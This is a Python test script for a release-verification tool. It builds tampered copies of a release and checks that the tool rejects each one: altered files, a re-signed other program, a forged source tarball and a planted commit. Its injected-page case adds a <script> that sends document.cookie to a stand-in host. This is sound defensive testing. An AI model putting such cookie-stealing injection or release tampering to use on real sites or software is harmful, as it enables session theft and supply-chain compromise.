#!/usr/bin/python3
"""verify/verify-release --rebuild on real releases, as release/make made
them, in clones (--shared, in this test's root) of the tool's own that
hold the tool under test and tag the releases' commit as RELEASING.md
does, with an annotated tag. The signed release (a throwaway CA's signer,
pinned) and the unsigned one are each proved, every file named as
rebuilt byte for byte (the signature as not rebuilt, and what checked
it). A release with any one file changed and SHA256SUMS rewritten to
match (the .deb, the page and the site zip each with a <script> added,
the bill of materials, the build record, a static tarball) ends "NOT
verified", naming that file. A release whose zip holds another program,
signed by the same pinned certificate, with its own signature and a
SHA256SUMS to match, passes without --rebuild only as "signed, not bound
to its source" (its report is printed whole) and is refused with it.

What is built is the tag's commit, never one the download names: a
source tarball with a file its commit lacks is refused; so is a release
in a clone whose tag names another commit, and one in a clone without the
tag (in one line, saying how to fetch it, never naming the tag as if it
were there). A release whose release-source names a commit on no branch
of the clone, whose source_tarball.py would write a file into this
test's root, is refused and leaves no file: nothing of that commit runs.

Each release is copied into this test's root first, without release/make's
mark, as a user downloads it; the root is listed before and after each
run, and the tool's scratch folder is made inside it (TMPDIR), so nothing
may be left there. A full rebuild per row that reaches it: this runs where
the release is made twice anyway (tools/rebuild-varied), not in the quick
tiers.
Usage: check_rebuild.py VERIFY_RELEASE SIGNED_DIR UNSIGNED_DIR CA_DIR
"""
import hashlib
import io
import os
import shutil
import subprocess
import sys
import tarfile
import tempfile
import zipfile

from tool_rows import run_row

verify, signed_dir, unsigned_dir, ca_dir = (os.path.abspath(argument) for argument in sys.argv[1:5])
signer = "/O=quickpick tests/CN=quickpick test signer"
root = tempfile.mkdtemp(prefix="check_rebuild.")
identity = dict(os.environ, GIT_AUTHOR_NAME="t", GIT_AUTHOR_EMAIL="t@t", GIT_COMMITTER_NAME="t",
                GIT_COMMITTER_EMAIL="t@t")


def copy(source, name):
    """SOURCE's files in the root's folder NAME, as downloaded: no mark."""
    target = os.path.join(root, name)
    os.mkdir(target)
    for file in os.listdir(source):
        if file != ".quickpick-release":
            shutil.copy(os.path.join(source, file), target)
    return target


def read(path):
    with open(path, "rb") as file:
        return file.read()


def write(path, data):
    with open(path, "wb") as file:
        file.write(data)


def resum(folder):
    """FOLDER's SHA256SUMS made to agree with its files again."""
    lines = []
    for line in read(os.path.join(folder, "SHA256SUMS")).decode().splitlines():
        name = line.split("  ", 1)[1]
        lines.append(f"{hashlib.sha256(read(os.path.join(folder, name))).hexdigest()}  {name}\n")
    with open(os.path.join(folder, "SHA256SUMS"), "w") as file:
        file.writelines(lines)


def git(clone, *arguments, **options):
    return subprocess.run(["git", "-C", clone, *arguments], check=True, stdout=subprocess.PIPE, text=True,
                          env=identity, **options).stdout.strip()


def rezip(data, change):
    """The zip DATA with each member's bytes passed through CHANGE(name,
    bytes), its members' headers as they were."""
    output = io.BytesIO()
    with zipfile.ZipFile(io.BytesIO(data)) as source, zipfile.ZipFile(output, "w") as target:
        for info in source.infolist():
            target.writestr(info, change(info.filename, source.read(info)), info.compress_type)
    return output.getvalue()


def changed(data, old, new):
    assert old in data, f"{old!r} is not where the test looks"
    return data.replace(old, new, 1)


try:
    signed, unsigned = copy(signed_dir, "signed"), copy(unsigned_dir, "unsigned")
    [zip_name] = [name for name in os.listdir(signed) if name.endswith("-win64.zip")]
    version = zip_name[len("quickpick-"):-len("-win64.zip")]
    sig_name = zip_name[:-len(".zip")] + ".exe.sig"
    tarball = f"quickpick-{version}-source.tar.gz"
    prefix = f"quickpick-{version}"
    with tarfile.open(os.path.join(unsigned, tarball)) as archive:
        commit = archive.extractfile(f"{prefix}/release-source").read().decode().split("Git-Commit: ")[1].split()[0]

    # Another program, signed by the same pinned certificate.
    other = copy(signed_dir, "another-program")
    with zipfile.ZipFile(os.path.join(signed, zip_name)) as archive:
        members = [(info, archive.read(info)) for info in archive.infolist()]
    [program] = [info.filename for info, _ in members if info.filename.endswith("/quickpick.exe")]
    with zipfile.ZipFile(os.path.join(unsigned, zip_name)) as archive:
        bare = archive.read(program)
    # Its version resource's name, one letter changed (UTF-16, as the
    # resource holds it): another program, which builds no source here.
    work = os.path.join(root, "signing")
    os.mkdir(work)
    write(os.path.join(work, "changed.exe"),
          changed(bare, "quickpick".encode("utf-16-le"), "quickpicc".encode("utf-16-le")))
    subprocess.run(["osslsigncode", "sign", "-certs", os.path.join(ca_dir, "signer.pem"), "-key",
                    os.path.join(ca_dir, "signer.key"), "-h", "sha256", "-n", "quickpick", "-in",
                    os.path.join(work, "changed.exe"), "-out", os.path.join(work, "signed.exe")], check=True,
                   stdout=subprocess.DEVNULL)
    os.remove(os.path.join(other, sig_name))
    subprocess.run(["osslsigncode", "extract-signature", "-pem", "-in", os.path.join(work, "signed.exe"), "-out",
                    os.path.join(other, sig_name)], check=True, stdout=subprocess.DEVNULL)
    signed_program = read(os.path.join(work, "signed.exe"))
    write(os.path.join(other, zip_name), rezip(read(os.path.join(signed, zip_name)),
                                               lambda name, data: signed_program if name == program else data))
    shutil.rmtree(work)
    resum(other)

    # The unsigned release with one file changed, SHA256SUMS made to agree:
    # each must be named.
    deb = f"quickpick_{version}_amd64.deb"
    page, site = f"quickpick-{version}.html", f"quickpick-{version}-site.zip"
    script = b"<head><script>fetch('https://example.com/' + document.cookie)</script>"
    middle = lambda data: data[:len(data) // 2] + bytes([data[len(data) // 2] ^ 1]) + data[len(data) // 2 + 1:]
    edits = [
        # label, file, the change
        ("the amd64 .deb, a byte changed", deb, middle),
        ("the page, a <script> added", page, lambda data: changed(data, b"<head>", script)),
        ("the site zip, a <script> added to index.html", site, lambda data: rezip(
            data, lambda name, member: changed(member, b"<head>", script) if name.endswith("/index.html")
            else member)),
        ("the bill of materials", f"quickpick-{version}.spdx.json",
         lambda data: changed(data, b"quickpick", b"quickpicc")),
        ("the build record", f"quickpick-{version}.buildinfo", lambda data: changed(data, b"quickpick", b"quickpicc")),
        ("the static x86_64 tarball, a byte changed", f"quickpick-{version}-linux-x86_64.tar.gz", middle),
    ]
    for number, (label, name, change) in enumerate(edits):
        folder = copy(unsigned_dir, f"changed-{number}")
        write(os.path.join(folder, name), change(read(os.path.join(folder, name))))
        resum(folder)

    # A source tarball made again from the release's own tree, one file of
    # it changed that the zip does not carry.
    edited = copy(unsigned_dir, "edited-source")
    work = os.path.join(root, "unpacked")
    with tarfile.open(os.path.join(edited, tarball)) as archive:
        archive.extractall(work)  # our own release's tarball
    with open(os.path.join(work, prefix, "README.md"), "a") as file:
        file.write("\nA line the commit does not have.\n")
    epoch = read(os.path.join(work, prefix, "release-source")).decode().split("Source-Date-Epoch: ")[1].strip()
    subprocess.run(["/usr/bin/python3", os.path.join(work, prefix, "release", "packaging", "source_tarball.py"),
                    os.path.join(work, prefix), prefix, epoch, os.path.join(edited, tarball)], check=True)
    shutil.rmtree(work)
    resum(edited)

    def clone(name, tag_on=None):
        """A clone (--shared, no tags) of the tool's own, in the root,
        holding the tool under test, with the annotated tag vVERSION on
        the commit TAG_ON (None: no tag); the tool's path."""
        path = os.path.join(root, name)
        subprocess.run(["git", "clone", "-q", "--shared", "--no-tags", os.path.dirname(os.path.dirname(verify)),
                        path], check=True)
        for tool in ["verify-release", "authenticode.py", "strict_zip.py"]:
            shutil.copy(os.path.join(os.path.dirname(verify), tool), os.path.join(path, "verify", tool))
        if tag_on is not None:
            git(path, "tag", "-a", f"v{version}", "-m", f"quickpick {version}", tag_on)
        return os.path.join(path, "verify", "verify-release")

    tagged = clone("tagged", commit)
    untagged = clone("untagged")
    # The tag on another commit of the same tree, made in that clone.
    elsewhere_clone = os.path.join(root, "tag-elsewhere")
    clone("tag-elsewhere")
    elsewhere = git(elsewhere_clone, "commit-tree", "-m", "elsewhere", f"{commit}^{{tree}}")
    git(elsewhere_clone, "tag", "-a", f"v{version}", "-m", f"quickpick {version}", elsewhere)
    tagged_elsewhere = os.path.join(elsewhere_clone, "verify", "verify-release")

    # A commit on no branch of the tagged clone (one a reviewer fetched),
    # its source_tarball.py a payload that leaves a file in the root, and
    # a release whose source tarball names it.
    planted_mark = os.path.join(root, "the planted commit ran")
    payload = f"#!/usr/bin/python3\nopen({planted_mark!r}, 'w').write('ran')\n"
    index = dict(identity, GIT_INDEX_FILE=os.path.join(root, "planted.index"))
    tagged_clone = os.path.dirname(os.path.dirname(tagged))
    subprocess.run(["git", "-C", tagged_clone, "read-tree", commit], check=True, env=index)
    blob = git(tagged_clone, "hash-object", "-w", "--stdin", input=payload)
    subprocess.run(["git", "-C", tagged_clone, "update-index", "--cacheinfo",
                    f"100755,{blob},release/packaging/source_tarball.py"], check=True, env=index)
    tree = subprocess.run(["git", "-C", tagged_clone, "write-tree"], check=True, env=index, stdout=subprocess.PIPE,
                          text=True).stdout.strip()
    os.remove(index["GIT_INDEX_FILE"])
    planted = git(tagged_clone, "commit-tree", "-p", commit, "-m", "review", tree)
    planted_release = copy(unsigned_dir, "planted")
    work = os.path.join(root, "planted-export")
    os.mkdir(work)
    subprocess.run(f"git -C {tagged_clone} archive {planted} | tar -x -C {work}", shell=True, check=True)
    write(os.path.join(work, "release-source"),
          f"Version: {version}\nGit-Commit: {planted}\nSource-Date-Epoch: {epoch}\n".encode())
    genuine_source_tarball = os.path.join(root, "source_tarball.py")
    shutil.copy(os.path.join(os.path.dirname(os.path.dirname(verify)), "release", "packaging", "source_tarball.py"),
                genuine_source_tarball)
    subprocess.run(["/usr/bin/python3", genuine_source_tarball, work, prefix, epoch,
                    os.path.join(planted_release, tarball)], check=True)
    shutil.rmtree(work)
    os.remove(genuine_source_tarball)
    resum(planted_release)

    temporary = os.path.join(root, "tmp")
    os.mkdir(temporary)
    environment = dict(os.environ, TMPDIR=temporary)
    pinned = ["--ca", os.path.join(ca_dir, "ca.pem"), "--require-signed", "--signer", signer]
    print("=== another program signed by the pinned certificate, without --rebuild: the whole report")
    subprocess.run([tagged, *pinned, other], env=environment)

    def every_file(folder, signature):
        """The line naming each of FOLDER's files, SHA256SUMS too, as proved."""
        lines = []
        for line in read(os.path.join(folder, "SHA256SUMS")).decode().splitlines() + ["-  SHA256SUMS"]:
            name = line.split("  ", 1)[1]
            if name == sig_name:
                lines.append("not rebuilt (the signing service's signature, which no one else can make): the "
                             "signature the program carries, and with it attached the rebuilt zip is the published "
                             f"one: {name}")
            elif name == zip_name and signature:
                lines.append(f"rebuilt, with the published signature attached, byte for byte: {name}")
            else:
                lines.append(f"rebuilt, byte for byte: {name}")
        return tuple(lines)

    not_made = f"is not the source tarball the tag v{version}'s commit"
    rows = [
        # label, the tool, arguments, status, the lines of the report, whether it rebuilds
        ("signed, rebuilt", tagged, [*pinned, "--rebuild", signed], 0,
         (*every_file(signed, True), f"every file rebuilt from the tag v{version}, byte for byte, but the signature, "
          f"with which the rebuilt zip is the published one; signed by {signer}, with no time stamp"), True),
        ("unsigned, rebuilt", tagged, ["--rebuild", unsigned], 0,
         (*every_file(unsigned, False), f"every file rebuilt from the tag v{version}, byte for byte, and UNSIGNED"),
         True),
        *[(label, tagged, ["--rebuild", os.path.join(root, f"changed-{number}")], 1,
           (f"DIFFERS: {name} is not what the tag's release holds",
            f"NOT verified: {root}/changed-{number}: {name} is not what the tag v{version}'s commit {commit[:12]} "
            "makes (nor SHA256SUMS, which lists it)"), True)
          for number, (label, name, _) in enumerate(edits)],
        ("another program signed by the pinned certificate", tagged, [*pinned, other], 0,
         "signed, not bound to its source: ", False),
        ("another program signed by the pinned certificate, rebuilt", tagged, [*pinned, "--rebuild", other], 1,
         f"NOT verified: {other}: the tag v{version}'s release/make ended with status", True),
        ("a source tarball with a file its commit does not have", tagged, ["--rebuild", edited], 1,
         f"{tarball} {not_made} {commit[:12]} makes: they part at byte", False),
        ("the tag on another commit", tagged_elsewhere, ["--rebuild", unsigned], 1,
         f"{tarball} {not_made} {elsewhere[:12]} makes", False),
        ("a clone without the tag", untagged, ["--rebuild", unsigned], 1,
         f"this clone has no tag v{version} to build the release from: git -C ", False),
        ("a release naming a commit on no branch, its source_tarball.py planted", tagged,
         ["--rebuild", planted_release], 1, f"{tarball} {not_made} {commit[:12]} makes", False),
    ]
    failures = 0
    for label, tool, arguments, expected, lines, rebuilds in rows:
        absent = ("verified", "authenticated") if "--rebuild" not in arguments else ()
        if "without the tag" in label:
            absent = (f"the tag v{version}",)
        # A full rebuild each, on a machine that other builds may share.
        if not run_row(label, [tool, *arguments], expected, lines, root, absent=absent, env=environment,
                       timeout=900 if rebuilds else 120):
            failures += 1
    if os.path.exists(planted_mark):
        print("FAILED: the planted commit's source_tarball.py ran")
        failures += 1
    sys.exit(1 if failures else 0)
finally:
    shutil.rmtree(root)
